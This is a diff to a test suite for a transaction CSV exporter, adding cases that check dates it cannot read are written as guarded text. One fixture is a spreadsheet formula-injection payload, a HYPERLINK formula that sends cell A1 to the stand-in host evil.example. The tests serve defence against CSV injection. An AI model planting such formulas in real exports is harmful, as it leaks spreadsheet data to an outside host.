@@ -61,6 +61,20 @@ describe('CSV of transactions', () => {
   });
 
   it.each([
+    [
+      'a formula',
+      '=HYPERLINK("http://evil.example/?"&A1,"Open")',
+      `"'=HYPERLINK(""http://evil.example/?""&A1,""Open"")"`,
+    ],
+    ['a sign', '+1', `"'+1"`],
+    ['plain text', 'last week', 'last week'],
+  ])('writes a date it cannot read, %s, as guarded text', (_, createdAt, cell) => {
+    const csv = toCsv([row('Cement', -1, { createdAt })]);
+    expect(csv.split('\r\n')[1]).toBe(`Barn roof,Ann,${cell},Expense,Cement,-1`);
+    expect(parseCsv(csv)[1]?.[2]).toBe(createdAt);
+  });
+
+  it.each([
     [0.1, '0.1'],
     [-1234.5, '-1234.5'],
     [1e-7, '0.0000001'],
